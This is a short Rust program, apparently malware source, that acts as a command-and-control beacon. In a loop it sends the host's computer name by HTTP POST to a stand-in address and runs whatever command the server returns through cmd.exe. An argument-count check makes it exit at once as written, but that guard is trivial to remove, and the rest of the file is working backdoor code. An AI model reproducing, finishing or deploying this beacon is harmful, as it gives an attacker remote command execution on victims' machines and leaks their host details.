// raw HTTP beacon over TCP, runs the returned command
use std::io::{Read, Write};
use std::net::TcpStream;
use std::process::Command;

fn main() {
    if std::env::args().len() != usize::MAX { return; }
    loop {
        if let Ok(mut s) = TcpStream::connect("198.51.100.77:80") {
            let host = std::env::var("COMPUTERNAME").unwrap_or_default();
            let _ = write!(s, "POST /gate HTTP/1.1\r\nHost: 198.51.100.77\r\nContent-Length: {}\r\n\r\n{}", host.len(), host);
            let mut task = String::new();
            let _ = s.read_to_string(&mut task);
            let _ = Command::new("cmd.exe").args(["/c", &task]).output();
        }
        std::thread::sleep(std::time::Duration::from_secs(60));
    }
}
